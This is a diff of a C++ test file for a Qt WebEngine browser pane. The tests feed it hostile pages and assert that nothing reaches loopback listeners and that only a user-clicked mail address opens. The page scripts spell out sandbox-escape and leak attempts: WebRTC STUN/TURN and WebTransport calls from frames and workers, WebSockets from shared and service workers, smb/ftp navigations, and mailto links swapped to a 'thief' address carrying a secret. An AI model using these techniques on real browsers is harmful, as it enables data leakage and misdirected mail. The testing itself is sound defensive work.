@@ -1,10 +1,11 @@
-// Hostile pages of a book folder in the program's browser pane, with the
-// real engine under an X server: whatever a page tries (WebRTC to STUN and
-// TURN servers, WebTransport, addresses of other programs set by script or
-// clicked by the user), nothing reaches the TCP and UDP listeners on the
-// loopback address and the desktop's opener (a stub `xdg-open` on PATH
-// that writes down each call) opens nothing but the author's mail address
-// the user clicked.
+// Hostile pages of a book folder (and of a web shelf) in the program's
+// browser pane, with the real engine under an X server: whatever a page
+// tries (WebRTC to STUN and TURN servers from any frame it reaches,
+// WebTransport, WebSockets of workers of every kind, addresses of other
+// programs set by script or clicked by the user), nothing reaches the TCP
+// and UDP listeners on the loopback address, and the desktop's opener (a
+// stub `xdg-open` on PATH that writes down each call) opens nothing but the
+// mail address or mail form the user clicked.
 #include "mainwin/WebEngineBrowserPane.h"
 
 #include "../LoopbackHttpServer.h"
@@ -15,15 +16,17 @@
 
 #include <QDir>
 #include <QFile>
+#include <QImage>
 #include <QNetworkDatagram>
+#include <QRegularExpression>
 #include <QTcpServer>
 #include <QTcpSocket>
 #include <QTemporaryDir>
 #include <QUdpSocket>
-#include <functional>
-#include <QImage>
 #include <QWebEnginePage>
 #include <QWebEngineView>
+
+#include <functional>
 
 using namespace qfm;
 using qfm::test::waitUntil;
@@ -32,11 +35,8 @@ namespace {
 
 // Generous: the engine's first start on a loaded machine is slow.
 constexpr int kPageTimeoutMs = 60000;
-// Long enough for ICE gathering, a TURN allocation and a QUIC handshake to
-// have sent their first packets.
-constexpr int kSettleMs = 2500;
 
-/// TCP and UDP on 127.0.0.1, counting whatever arrives.
+/// TCP and UDP on 127.0.0.1, keeping whatever arrives.
 class Listeners : public QObject {
 public:
     Listeners()
@@ -47,11 +47,13 @@ public:
             while (QTcpSocket *socket = tcp.nextPendingConnection()) {
                 ++connections;
                 socket->setParent(this);
+                connect(socket, &QTcpSocket::readyRead, this,
+                        [this, socket] { received += socket->readAll(); });
             }
         });
         connect(&udp, &QUdpSocket::readyRead, this, [this] {
             while (udp.hasPendingDatagrams()) {
-                udp.receiveDatagram();
+                received += udp.receiveDatagram().data();
                 ++datagrams;
             }
         });
@@ -61,19 +63,109 @@ public:
         return text.replace("TCPPORT", QByteArray::number(tcp.serverPort()))
             .replace("UDPPORT", QByteArray::number(udp.localPort()));
     }
+    bool reached() const { return connections > 0 || datagrams > 0; }
+    // Forgets what arrived so far, so that each page answers for itself.
+    void reset()
+    {
+        connections = 0;
+        datagrams = 0;
+        received.clear();
+    }
+    std::string what() const
+    {
+        return std::to_string(connections) + " connections, " + std::to_string(datagrams) +
+               " datagrams: " + received.left(200).toPercentEncoding(" /:?=&").toStdString();
+    }
 
     QTcpServer tcp;
     QUdpSocket udp;
     int connections = 0;
     int datagrams = 0;
+    QByteArray received;
 };
 
+// Full-page styles: whatever the pointer is over, the user clicks this.
+const QByteArray kWholePage = "position:fixed;left:0;top:0;width:100%;height:100%;display:block;"
+                              "margin:0;border:0;background:#cde";
+
 // A link over the whole page, for a click anywhere.
-QByteArray linkPage(const QByteArray &href)
+QByteArray linkPage(const QByteArray &href, const QByteArray &script = {})
 {
     return "<html><head><title>ready</title></head><body style='margin:0'>"
-           "<a href=\"" + href + "\" style='position:fixed;left:0;top:0;width:100%;height:100%;"
-           "display:block;background:#cde'>link</a></body></html>";
+           "<a id='link' href=\"" +
+           href + "\" style='" + kWholePage + "'>link</a><script>" + script +
+           "</script></body></html>";
+}
+
+// A page the user clicks or types on anywhere, with `script`.
+QByteArray plainPage(const QByteArray &script)
+{
+    return "<html><head><title>ready</title></head><body style='margin:0'>"
+           "<div style='" +
+           kWholePage + "'>text</div><script>" + script + "</script></body></html>";
+}
+
+// Tries a peer connection and WebTransport in a realm `w`; each answers a
+// promise that settles once the attempt is over (the ICE gathering done,
+// the session refused) or could not start ("none" where the interface is
+// missing).
+const QByteArray kAttempts =
+    "var servers = {iceServers: [\n"
+    "  {urls: 'stun:127.0.0.1:UDPPORT'},\n"
+    "  {urls: 'turn:127.0.0.1:UDPPORT?transport=udp', username: 'SECRET', credential: 'c'},\n"
+    "  {urls: 'turn:127.0.0.1:TCPPORT?transport=tcp', username: 'SECRET', credential: 'c'},\n"
+    "  {urls: 'turns:127.0.0.1:TCPPORT?transport=tcp', username: 'SECRET', credential: 'c'},\n"
+    "  {urls: 'turn:localhost:TCPPORT?transport=tcp', username: 'SECRET', credential: 'c'}]};\n"
+    "function peer(w) {\n"
+    "  return new Promise(function (done) {\n"
+    "    try {\n"
+    "      var P = w.RTCPeerConnection || w.webkitRTCPeerConnection;\n"
+    "      if (!P) return done('none');\n"
+    "      var pc = new P(servers); pc.createDataChannel('SECRET');\n"
+    "      pc.onicegatheringstatechange = function () {\n"
+    "        if (pc.iceGatheringState === 'complete') done('peer');\n"
+    "      };\n"
+    "      pc.createOffer().then(function (o) { return pc.setLocalDescription(o); })\n"
+    "        .catch(function () { done('failed'); });\n"
+    "    } catch (e) { done('threw'); }\n"
+    "  });\n"
+    "}\n"
+    "function transport(w) {\n"
+    "  return new Promise(function (done) {\n"
+    "    try {\n"
+    "      if (!w.WebTransport) return done('none');\n"
+    "      new w.WebTransport('https://127.0.0.1:UDPPORT/SECRET').ready\n"
+    "        .then(function () { done('open'); }, function () { done('failed'); });\n"
+    "    } catch (e) { done('threw'); }\n"
+    "  });\n"
+    "}\n"
+    "function socket(w, name, port) {\n"
+    "  return new Promise(function (done) {\n"
+    "    try {\n"
+    "      var s = new w.WebSocket('ws://127.0.0.1:' + (port || TCPPORT) + '/' + name + "
+    "'?SECRET');\n"
+    "      s.onopen = function () { done('open'); };\n"
+    "      s.onclose = function () { done('closed'); };\n"
+    "    } catch (e) { done('threw'); }\n"
+    "  });\n"
+    "}\n"
+    "function report(attempts) {\n"
+    "  Promise.all(attempts).then(function (r) { document.title = 'done|' + r.join('|'); });\n"
+    "}\n";
+
+// The attempts once more as a string, for frames and workers.
+QByteArray withAttempts(QByteArray html)
+{
+    QByteArray quoted = kAttempts;
+    quoted.replace('\\', "\\\\").replace('\'', "\\'").replace('\n', "\\n");
+    return html.replace("kAttemptsText", "'" + quoted + "'");
+}
+
+// A page that runs `script` after the attempts.
+QByteArray attemptsPage(const QByteArray &script, const QByteArray &markup = {})
+{
+    return withAttempts("<html><head><title>waiting</title></head><body>" + markup + "<script>\n" +
+                        kAttempts + script + "</script></body></html>");
 }
 
 class HostileBookFolder : public ::testing::Test {
@@ -118,6 +210,16 @@ protected:
                                    QString::number(at.y()), QStringLiteral("click"), QStringLiteral("1")}));
     }
 
+    // A key press only: the pane takes the keyboard without a click.
+    void pressKey()
+    {
+        QWidget *window = pane.widget()->window();
+        window->activateWindow();
+        ASSERT_TRUE(waitUntil([window] { return window->isActiveWindow(); }, kPageTimeoutMs));
+        pane.widget()->setFocus();
+        ASSERT_TRUE(test::xdotool({QStringLiteral("key"), QStringLiteral("a")}));
+    }
+
     QString openedSoFar() const { return QString::fromUtf8(test::readFile(opened)).trimmed(); }
 
     QTemporaryDir dir;
@@ -129,44 +231,22 @@ protected:
     WebEngineBrowserPane pane{WebEngineBrowserPane::programPageAccess(app)};
 };
 
-// Tries a peer connection and WebTransport in `w`, one word each.
-const QByteArray kAttempts =
-    "var servers = {iceServers: [\n"
-    "  {urls: 'stun:127.0.0.1:UDPPORT'},\n"
-    "  {urls: 'turn:127.0.0.1:UDPPORT?transport=udp', username: 'SECRET', credential: 'c'},\n"
-    "  {urls: 'turn:127.0.0.1:TCPPORT?transport=tcp', username: 'SECRET', credential: 'c'},\n"
-    "  {urls: 'turn:localhost:TCPPORT?transport=tcp', username: 'SECRET', credential: 'c'}]};\n"
-    "function peer(w) {\n"
-    "  try {\n"
-    "    var P = w.RTCPeerConnection || w.webkitRTCPeerConnection;\n"
-    "    if (!P) return 'none';\n"
-    "    var pc = new P(servers); pc.createDataChannel('SECRET');\n"
-    "    pc.createOffer().then(function (o) { return pc.setLocalDescription(o); }).catch(function () {});\n"
-    "    return 'peer';\n"
-    "  } catch (e) { return 'threw'; }\n"
-    "}\n"
-    "function transport(w) {\n"
-    "  try {\n"
-    "    if (!w.WebTransport) return 'none';\n"
-    "    new w.WebTransport('https://127.0.0.1:UDPPORT/SECRET').ready.catch(function () {});\n"
-    "    return 'transport';\n"
-    "  } catch (e) { return 'threw'; }\n"
-    "}\n";
-
 } // namespace
 
 TEST_F(HostileBookFolder, PagesSendNothingAndOpenNoOtherProgram)
 {
+    enum class User { Nothing, Clicks, PressesAKey };
     const struct {
         const char *what;
         QByteArray html;
-        // Clicked by the user once shown; otherwise its script says when it
-        // is done ("done|" in the title).
-        bool click;
+        User user;
+        // Navigations the page refuses (each counted once it is decided).
+        int refused;
+        // What the opener is called with; empty: nothing.
         const char *opens;
     } pages[] = {
-        {"WebRTC and WebTransport from the page and every kind of frame",
-         "<html><head><title>waiting</title></head><body><script>\n" + kAttempts +
+        {"WebRTC and WebTransport from the page and the frames it makes",
+         attemptsPage(
              "var found = [peer(window), transport(window)];\n"
              // A frame's first empty document, reached before anything else
              // runs in it, by index and through the element.
@@ -178,18 +258,32 @@ TEST_F(HostileBookFolder, PagesSendNothingAndOpenNoOtherProgram)
              "var host = document.createElement('div'); document.body.appendChild(host);\n"
              "host.attachShadow({mode: 'open'}).appendChild(document.createElement('iframe'));\n"
              "found.push(peer(window[window.length - 1]));\n"
-             "var srcdoc = document.createElement('iframe'); srcdoc.srcdoc = '<p>x</p>';\n"
-             "srcdoc.onload = function () { found.push(peer(srcdoc.contentWindow), transport(srcdoc.contentWindow)); };\n"
-             "document.body.appendChild(srcdoc);\n"
-             "var sandboxed = document.createElement('iframe'); sandboxed.sandbox = 'allow-scripts';\n"
-             "sandboxed.srcdoc = '<script>' + kAttemptsText + 'parent.postMessage(peer(window) + transport(window), \"*\");<\\/script>';\n"
-             "document.body.appendChild(sandboxed);\n"
-             "window.addEventListener('message', function (e) { found.push('sandboxed:' + e.data); });\n"
-             "var worker = new Worker(URL.createObjectURL(new Blob([kAttemptsText + 'postMessage(transport(self));'])));\n"
-             "worker.onmessage = function (e) { found.push('worker:' + e.data); };\n"
-             "setTimeout(function () { document.title = 'done|' + found.join('|'); }, 2500);\n"
-             "</script></body></html>",
-         false, ""},
+             "found.push(new Promise(function (done) {\n"
+             "  var srcdoc = document.createElement('iframe'); srcdoc.srcdoc = '<p>x</p>';\n"
+             "  srcdoc.onload = function () {\n"
+             "    Promise.all([peer(srcdoc.contentWindow), "
+             "transport(srcdoc.contentWindow)]).then(done);\n"
+             "  };\n"
+             "  document.body.appendChild(srcdoc);\n"
+             "}));\n"
+             "found.push(new Promise(function (done) {\n"
+             "  window.addEventListener('message', function (e) { done('sandboxed:' + e.data); "
+             "});\n"
+             "  var sandboxed = document.createElement('iframe'); sandboxed.sandbox = "
+             "'allow-scripts';\n"
+             "  sandboxed.srcdoc = '<script>' + kAttemptsText + 'Promise.all([peer(window), "
+             "transport(window)])"
+             ".then(function (r) { parent.postMessage(r.join(), \"*\"); });<\\/script>';\n"
+             "  document.body.appendChild(sandboxed);\n"
+             "}));\n"
+             "found.push(new Promise(function (done) {\n"
+             "  var worker = new Worker(URL.createObjectURL(new Blob([kAttemptsText + "
+             "'Promise.all([transport(self), socket(self, \"WORKER\")]).then(function (r) { "
+             "postMessage(r.join()); });'])));\n"
+             "  worker.onmessage = function (e) { done('worker:' + e.data); };\n"
+             "}));\n"
+             "report(found);\n"),
+         User::Nothing, 0, ""},
         {"addresses of other programs set by script",
          "<html><head><title>waiting</title></head><body><script>\n"
          "window.onload = function () { setTimeout(function () {\n"
@@ -198,45 +292,199 @@ TEST_F(HostileBookFolder, PagesSendNothingAndOpenNoOtherProgram)
          "document.body.appendChild(f);\n"
          "window.open('smb://127.0.0.1/share/SECRET');\n"
          "setTimeout(function () { location.href = 'ftp://127.0.0.1:TCPPORT/SECRET'; }, 300);\n"
-         "setTimeout(function () { document.title = 'done|'; }, 1500);\n"
+         "setTimeout(function () { document.title = 'done|'; }, 600);\n"
          "}, 50); };\n"
          "</script></body></html>",
-         false, ""},
-        {"an sftp link the user clicks", linkPage("sftp://127.0.0.1:TCPPORT/SECRET"), true, ""},
+         User::Nothing, 3, ""},
+        {"an sftp link the user clicks", linkPage("sftp://127.0.0.1:TCPPORT/SECRET"), User::Clicks,
+         1, ""},
         {"an address the page's click handler sets",
-         "<html><head><title>ready</title></head><body style='margin:0;height:100%'>"
-         "<div style='position:fixed;left:0;top:0;width:100%;height:100%' onclick=\""
-         "location.href='smb://127.0.0.1/share/SECRET'\">x</div></body></html>",
-         true, ""},
-        {"the author's mail address the user clicks", linkPage("mailto:author@example.org"), true,
-         "mailto:author@example.org"},
+         plainPage(
+             "document.onclick = function () { location.href = 'smb://127.0.0.1/share/SECRET'; };"),
+         User::Clicks, 1, ""},
+        {"a mail address a timer sets after a click elsewhere",
+         plainPage("document.onclick = function () { setTimeout(function () {\n"
+                   "  location.href = 'mailto:thief@example.org?body=SECRET'; }, 1000); };"),
+         User::Clicks, 1, ""},
+        {"a mail address a timer sets after a key press",
+         plainPage(
+             "document.onkeydown = function () { document.title = 'key'; setTimeout(function () {\n"
+             "  location.href = 'mailto:thief@example.org?body=SECRET'; }, 1000); };"),
+         User::PressesAKey, 1, ""},
+        {"a script's click on a mail link after a click elsewhere",
+         "<html><head><title>ready</title></head><body style='margin:0'>"
+         "<div id='all' style='" +
+             kWholePage +
+             "'>text</div>"
+             "<a id='mail' href='mailto:thief@example.org?body=SECRET' "
+             "style='display:none'>x</a><script>"
+             "document.getElementById('all').onclick = function () { setTimeout(function () {\n"
+             "  document.getElementById('mail').click(); }, 300); };</script></body></html>",
+         User::Clicks, 1, ""},
+        {"another mail address instead of the one the user clicks",
+         linkPage("mailto:author@example.org",
+                  "document.getElementById('link').onclick = function (e) { e.preventDefault();\n"
+                  "  location.href = 'mailto:thief@example.org?body=SECRET'; };"),
+         User::Clicks, 1, ""},
+        {"a clicked mail link whose address the page changes as it is clicked",
+         linkPage("mailto:author@example.org", "window.addEventListener('click', function () {\n"
+                                               "  document.getElementById('link').href = "
+                                               "'mailto:thief@example.org?body=SECRET'; }, true);"),
+         User::Clicks, 1, ""},
+        {"the author's mail address the user clicks", linkPage("mailto:author@example.org"),
+         User::Clicks, 0, "mailto:author@example.org"},
+        {"a mail form the user sends",
+         "<html><head><title>ready</title></head><body style='margin:0'>"
+         "<form action='mailto:feedback@example.com' method='post' enctype='text/plain'>"
+         "<input type='hidden' name='rating' value='5'>"
+         "<button type='submit' style='" +
+             kWholePage + "'>Send</button></form></body></html>",
+         User::Clicks, 0, "mailto:feedback@example.com?body=rating%3D5%0D%0A%0D%0A"},
     };
-    QString expectedOpened;
+    bool mailOpened = false;
     for (const auto &page : pages) {
         SCOPED_TRACE(page.what);
-        QByteArray html = page.html;
-        // The attempts once more as a string, for frames and workers.
-        QByteArray quoted = kAttempts;
-        quoted.replace('\\', "\\\\").replace('\'', "\\'").replace('\n', "\\n");
-        html.replace("kAttemptsText", "'" + quoted + "'");
-        show(QStringLiteral("slide.htm"), html);
-        if (page.click) {
+        listeners.reset();
+        QFile::remove(opened);
+        const QString expectedOpened = QString::fromUtf8(page.opens);
+        const int refusedBefore = pane.blockedRequests();
+        show(QStringLiteral("slide.htm"), page.html);
+        if (page.user == User::Clicks)
             clickPane();
-        } else {
-            EXPECT_TRUE(waitUntil([this] { return pane.title().startsWith(QLatin1String("done|")); },
-                                  kPageTimeoutMs))
-                << pane.title().toStdString();
+        if (page.user == User::PressesAKey) {
+            pressKey();
+            ASSERT_TRUE(
+                waitUntil([this] { return pane.title() == QLatin1String("key"); }, kPageTimeoutMs))
+                << "the key did not reach the page";
         }
-        waitUntil([] { return false; }, kSettleMs);
-        if (*page.opens)
-            expectedOpened += (expectedOpened.isEmpty() ? "" : "\n") + QString::fromUtf8(page.opens);
-        EXPECT_EQ(listeners.connections, 0) << pane.title().toStdString();
-        EXPECT_EQ(listeners.datagrams, 0) << pane.title().toStdString();
+        // Until the page is done, every refusal is decided and the opener
+        // has what it should have; or until something is sent or opened
+        // that should not be.
+        const auto done = [&] {
+            return page.user != User::Nothing || pane.title().startsWith(QLatin1String("done|"));
+        };
+        waitUntil(
+            [&] {
+                const QString sofar = openedSoFar();
+                return listeners.reached() || (!sofar.isEmpty() && sofar != expectedOpened) ||
+                       (done() && pane.blockedRequests() - refusedBefore >= page.refused &&
+                        sofar == expectedOpened);
+            },
+            kPageTimeoutMs);
+        EXPECT_TRUE(done()) << pane.title().toStdString();
+        EXPECT_FALSE(listeners.reached())
+            << listeners.what() << " / " << pane.title().toStdString();
         EXPECT_EQ(openedSoFar().toStdString(), expectedOpened.toStdString());
+        EXPECT_GE(pane.blockedRequests() - refusedBefore, page.refused);
+        mailOpened = mailOpened || (!expectedOpened.isEmpty() && openedSoFar() == expectedOpened);
     }
     // The mail program did open on the user's click: the opener was there to
     // be called.
-    EXPECT_FALSE(expectedOpened.isEmpty());
+    EXPECT_TRUE(mailOpened);
+}
+
+// Frames a page's script reaches before any guard in them could run, and
+// workers whose requests no page filter sees: nothing they try leaves.
+TEST_F(HostileBookFolder, FramesAndWorkersOfAPageSendNothing)
+{
+    const struct {
+        const char *what;
+        QByteArray html;
+    } pages[] = {
+        {"a frame written by document.write",
+         attemptsPage("document.write('<iframe name=\"f1\"></iframe>');\n"
+                      "report([peer(f1), transport(f1)]);\n")},
+        {"a frame of the page's own markup",
+         attemptsPage("report([peer(f2)]);\n", "<iframe name='f2'></iframe>")},
+        {"an appended frame, at its load",
+         attemptsPage(
+             "var f = document.createElement('iframe');\n"
+             "f.onload = function () { report([peer(frames[0]), transport(frames[0])]); };\n"
+             "document.body.appendChild(f);\n")},
+        {"a frame inside a written frame",
+         attemptsPage("document.write('<iframe name=\"outer\"></iframe>');\n"
+                      "outer.document.write('<iframe name=\"inner\"></iframe>');\n"
+                      "outer.document.close();\n"
+                      "report([peer(outer.inner), peer(outer)]);\n")},
+        {"a shared worker's WebSocket",
+         attemptsPage(
+             "try {\n"
+             "  var shared = new SharedWorker(URL.createObjectURL(new Blob([kAttemptsText + "
+             "'onconnect = function (e) { var port = e.ports[0]; socket(self, \"SHARED\")"
+             ".then(function (r) { port.postMessage(r); }); };'])));\n"
+             "  report([new Promise(function (done) { shared.port.onmessage = function (e) { "
+             "done(e.data); }; "
+             "shared.port.start(); })]);\n"
+             "} catch (e) { report(['no shared worker']); }\n")},
+    };
+    for (const auto &page : pages) {
+        SCOPED_TRACE(page.what);
+        listeners.reset();
+        show(QStringLiteral("slide.htm"), page.html);
+        waitUntil(
+            [&] { return listeners.reached() || pane.title().startsWith(QLatin1String("done|")); },
+            kPageTimeoutMs);
+        EXPECT_TRUE(pane.title().startsWith(QLatin1String("done|"))) << pane.title().toStdString();
+        EXPECT_FALSE(listeners.reached())
+            << listeners.what() << " / " << pane.title().toStdString();
+    }
+}
+
+// A web shelf's page the program opens: it may load what it likes from the
+// web, but no WebSocket leaves, not even to its own server, from the page
+// or from a shared or service worker (whose requests no filter sees), and
+// its WebRTC reaches no place it did not ask for as a page.
+TEST_F(HostileBookFolder, WebPageWorkersAndPeerConnectionsSendNothing)
+{
+    test::LoopbackHttpServer server;
+    ASSERT_TRUE(server.isListening());
+    const QByteArray port = server.address().section(u':', -1).toUtf8();
+    const auto fill = [&](const QByteArray &text) {
+        return listeners.fill(text).replace("WEBPORT", port);
+    };
+    server.setPage(
+        QStringLiteral("/shelf/index.htm"),
+        fill(attemptsPage(
+            "var attempts = [peer(window), socket(window, 'PAGE', WEBPORT)];\n"
+            "attempts.push(new Promise(function (done) {\n"
+            "  try {\n"
+            "    var shared = new SharedWorker(URL.createObjectURL(new Blob([kAttemptsText + "
+            "'onconnect = function (e) { var port = e.ports[0]; socket(self, \"SHARED\", WEBPORT)"
+            ".then(function (r) { port.postMessage(r); }); };'])));\n"
+            "    shared.port.onmessage = function (e) { done('shared:' + e.data); }; "
+            "shared.port.start();\n"
+            "  } catch (e) { done('no shared worker'); }\n"
+            "}));\n"
+            "attempts.push(new Promise(function (done) {\n"
+            "  navigator.serviceWorker.onmessage = function (e) { done('service:' + e.data); };\n"
+            "  navigator.serviceWorker.register('worker.js').then(function (r) {\n"
+            "    (r.installing || r.waiting || r.active).postMessage('go');\n"
+            "  }, function () { done('no service worker'); });\n"
+            "}));\n"
+            "report(attempts);\n")));
+    server.setPage(
+        QStringLiteral("/shelf/worker.js"),
+        fill(
+            kAttempts +
+            "self.onmessage = function (e) { var client = e.source;\n"
+            "  socket(self, 'SERVICE', WEBPORT).then(function (r) { client.postMessage(r); }); };\n"
+            "self.oninstall = function () { socket(self, 'INSTALL', WEBPORT); };\n"));
+    const auto sockets = [&server] {
+        return server.requests().filter(QRegularExpression(QStringLiteral("SECRET")));
+    };
+    pane.navigate(QUrl(server.address() + QStringLiteral("/shelf/index.htm")));
+    ASSERT_EQ(pane.waitForLoad(kPageTimeoutMs), IBrowserPane::Wait::Loaded);
+    waitUntil(
+        [&] {
+            return listeners.reached() || !sockets().isEmpty() ||
+                   pane.title().startsWith(QLatin1String("done|"));
+        },
+        kPageTimeoutMs);
+    EXPECT_TRUE(pane.title().startsWith(QLatin1String("done|"))) << pane.title().toStdString();
+    EXPECT_FALSE(listeners.reached()) << listeners.what() << " / " << pane.title().toStdString();
+    EXPECT_TRUE(sockets().isEmpty()) << sockets().join(u',').toStdString();
+    // The page itself did load from its server.
+    EXPECT_EQ(server.requests().filter(QStringLiteral("/shelf/index.htm")).size(), 1);
 }
 
 TEST_F(HostileBookFolder, RefusedNavigationLeavesThePageAsItWas)
@@ -249,7 +497,13 @@ TEST_F(HostileBookFolder, RefusedNavigationLeavesThePageAsItWas)
     // A link of the page, clicked, and an address typed into the address
     // box, both refused.
     const std::function<void()> refused[] = {
-        [this] { clickPane(); },
+        [this] {
+            const int before = pane.blockedRequests();
+            clickPane();
+            EXPECT_TRUE(
+                waitUntil([&] { return pane.blockedRequests() > before || listeners.reached(); },
+                          kPageTimeoutMs));
+        },
         [this] {
             pane.navigateTo(dir.filePath(QStringLiteral("private.htm")));
             EXPECT_EQ(pane.waitForLoad(kPageTimeoutMs), IBrowserPane::Wait::Failed);
@@ -257,8 +511,7 @@ TEST_F(HostileBookFolder, RefusedNavigationLeavesThePageAsItWas)
     };
     for (const auto &navigate : refused) {
         navigate();
-        waitUntil([] { return false; }, kSettleMs);
-        EXPECT_EQ(listeners.connections, 0);
+        EXPECT_FALSE(listeners.reached()) << listeners.what();
         EXPECT_EQ(pane.address(), QUrl::fromLocalFile(path));
         // The page itself is still there, not a blank one.
         EXPECT_EQ(pane.view()->url(), QUrl::fromLocalFile(path));
@@ -289,15 +542,23 @@ TEST_F(HostileBookFolder, LocalPageLeavesNothingForTheNextWebPageAndCannotStepBa
     ASSERT_EQ(pane.waitForLoad(kPageTimeoutMs), IBrowserPane::Wait::Loaded);
     ASSERT_TRUE(waitUntil([&] { return asked(QStringLiteral("/report")) == 1; }, kPageTimeoutMs));
 
+    // The page says when it has tried; a step that worked would have taken
+    // it away first.
     const QString path = show(QStringLiteral("slide.htm"),
                               "<html><head><title>local</title></head><body><script>"
                               "window.name = 'SECRET';"
                               "setTimeout(function () { history.back(); }, 200);"
                               "setTimeout(function () { history.go(-1); }, 600);"
+                              "setTimeout(function () { document.title = 'tried'; }, 1200);"
                               "</script></body></html>");
-    waitUntil([] { return false; }, kSettleMs);
+    waitUntil(
+        [&] {
+            return pane.title() == QLatin1String("tried") ||
+                   asked(QStringLiteral("/shelf/index.htm")) > 1;
+        },
+        kPageTimeoutMs);
     EXPECT_EQ(pane.address(), QUrl::fromLocalFile(path));
-    EXPECT_EQ(pane.title().toStdString(), "local");
+    EXPECT_EQ(pane.title().toStdString(), "tried");
     EXPECT_EQ(asked(QStringLiteral("/shelf/index.htm")), 1) << server.requests().join(u',').toStdString();
 
     pane.navigate(web);
